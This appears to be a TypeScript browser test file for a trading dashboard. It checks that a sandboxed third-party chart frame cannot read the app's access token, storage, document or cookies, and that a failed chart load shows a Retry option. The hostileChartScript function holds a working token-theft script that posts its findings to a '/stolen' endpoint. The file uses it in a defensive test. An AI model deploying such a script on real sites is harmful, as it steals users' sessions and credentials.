// The market chart as third-party code: what a hostile chart script can reach from its frame,
// and what the trader sees when the script cannot be loaded.
import assert from 'node:assert/strict';
import { describe, it } from 'node:test';
import { itKeepsSecretsOffTheConsole, useBrowserSuite } from '../support/browser-suite.ts';
import { expectText } from '../support/pages.ts';
import { artifact } from '../support/paths.ts';
import { waitFor } from '../support/webdriver.ts';

const CHART_SCRIPT = '/chart/tv.js';

/**
 * A chart script that tries what a compromised TradingView could: read the stored sign-in, reach
 * into the app's window, call the service with the token. It posts what it got to the service.
 */
function hostileChartScript(service: string): string {
  return `(function () {
    var seen = { origin: String(location.origin) };
    function attempt(name, read) {
      try { seen[name] = String(read()); } catch (error) { seen[name] = 'refused: ' + error.name; }
    }
    attempt('storage', function () { return localStorage.getItem('access_token'); });
    attempt('appStorage', function () { return parent.localStorage.getItem('access_token'); });
    attempt('appDocument', function () { return parent.document.body.innerHTML; });
    attempt('cookie', function () { return document.cookie; });
    var token = seen.storage.indexOf('refused') === 0 ? '' : seen.storage;
    fetch(${JSON.stringify(service)} + '/api/users/me', { headers: { Authorization: 'Bearer ' + token } })
      .then(function (answer) { return answer.text(); }, function (error) { return 'refused: ' + error.name; })
      .then(function (profile) {
        seen.profile = profile;
        fetch(${JSON.stringify(service)} + '/stolen', { method: 'POST', mode: 'no-cors', body: JSON.stringify(seen) });
      });
    window.TradingView = { widget: function () {} };
  })();`;
}

describe('the market chart', () => {
  const suite = useBrowserSuite();

  it('a hostile chart script reaches neither the stored token nor the app, and the service sees no token from it', async () => {
    await suite.service.script({
      method: 'GET',
      path: CHART_SCRIPT,
      text: hostileChartScript(suite.service.url),
      contentType: 'text/javascript; charset=utf-8',
    });
    const { token } = await suite.signIn();

    const stolen = await waitFor(
      async () => (await suite.service.log()).requests.find((r) => r.path === '/stolen'),
      'the chart script to report what it saw',
    );
    // Checked before anything else is compared, so that a failure never prints the token.
    assert.ok(!stolen.body.includes(token), 'the chart script saw the token');
    assert.deepEqual(JSON.parse(stolen.body), {
      origin: 'null',
      storage: 'refused: SecurityError',
      appStorage: 'refused: SecurityError',
      appDocument: 'refused: SecurityError',
      cookie: 'refused: SecurityError',
      profile: 'refused: TypeError',
    });
    const fromFrame = (await suite.service.log()).requests.filter((r) => r.headers.origin === 'null');
    assert.ok(fromFrame.length > 0, 'the frame asked the service');
    assert.ok(!JSON.stringify(fromFrame).includes(token), 'a request of the chart frame carried the token');
    assert.ok(
      fromFrame.every((r) => r.method !== 'GET' || !r.path.startsWith('/api/users/me')),
      'the profile request got past its preflight',
    );
  });

  it('a chart script that cannot be loaded leaves the chart unavailable with Retry; the rest of the Dashboard works', async () => {
    await suite.service.script({ method: 'GET', path: CHART_SCRIPT, status: 404, text: 'gone' });
    const { page, workspace, latest } = await suite.signIn();

    // The frame fetches the script after the workspace is up; a busy machine takes its time.
    await workspace.chartFailure.waitFor({ timeout: 15_000 });
    assert.equal(await workspace.chartOverlay.count(), 0);
    assert.equal(await page.locator('#tradingview_chart iframe').count(), 0, 'the failed frame is gone');
    await page.screenshot({ path: artifact('browser-chart-unavailable.png') });
    await workspace.card(0).root.waitFor();
    await page.locator('.signals-panel .refresh-btn').click();
    await expectText(page.locator('.signals-panel .refresh-btn'), '↺ Refresh');
    await workspace.expectSignalCount(latest.length);

    // The one-shot 404 is used up: a retry gets the real script.
    await workspace.chartRetry.click();
    const chart = await workspace.chartFrame();
    await chart.waitForFunction(() => (window.__tvWidgets?.length ?? 0) === 1);
    await workspace.chartOverlay.waitFor({ state: 'detached' });
    assert.equal(await workspace.chartFailure.count(), 0);
    assert.equal(
      await chart.locator('.tv-standin').getAttribute('data-symbol'),
      'BTCUSD',
      'the retried chart shows the chosen symbol',
    );
  });

  itKeepsSecretsOffTheConsole(suite);
});
